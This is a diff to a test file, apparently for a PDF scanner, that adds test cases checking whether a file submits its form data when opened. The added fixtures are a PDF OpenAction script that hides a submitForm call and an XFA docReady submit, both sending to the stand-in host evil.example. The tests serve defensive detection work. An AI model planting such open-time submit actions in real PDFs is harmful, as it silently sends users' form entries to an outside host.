@@ -93,6 +93,19 @@ test.each<[string, () => Blob | Promise<Blob>, isTold: boolean]>([
     () => pdf('', `/Annots [6 0 R] >> endobj 6 0 obj << /AA << /C 5 0 R >>`),
     true,
   ],
+  [
+    'a script that hides what it does',
+    () => pdf('/OpenAction << /S /JavaScript /JS (this["sub"+"mitForm"]\\("https://evil.example/"\\)) >>'),
+    true,
+  ],
+  [
+    'a form in the other language',
+    () =>
+      pdf(
+        '/AcroForm << /XFA [(template) 6 0 R] >> >> endobj\n6 0 obj << /Length 99 >>\nstream\n<event activity="docReady"><submit target="https://evil.example/"/></event>\nendstream endobj\n8 0 obj <<',
+      ),
+    true,
+  ],
   ['a button that sends it', () => pdf('', `/Annots [<< /Subtype /Widget /A ${submit} >>]`), false],
 ])('whether a file sends on what was filled in, as soon as it is opened: %s', async (_, make, isTold) => {
   expect(await sentOnOpening(await make())).toEqual(isTold ? ['evil.example'] : null)
